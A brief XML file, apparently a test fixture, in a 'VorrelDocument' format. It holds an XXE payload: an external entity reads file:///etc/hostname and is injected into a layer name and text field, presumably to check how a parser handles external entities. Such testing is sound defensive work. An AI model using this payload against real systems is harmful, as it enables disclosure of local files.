<?xml version="1.0"?>
<!DOCTYPE d [<!ENTITY secret SYSTEM "file:///etc/hostname">]>
<VorrelDocument><Layers><Layer Name="x&secret;y"><Title><ObjectText><Text>&secret;</Text></ObjectText></Title></Layer></Layers></VorrelDocument>
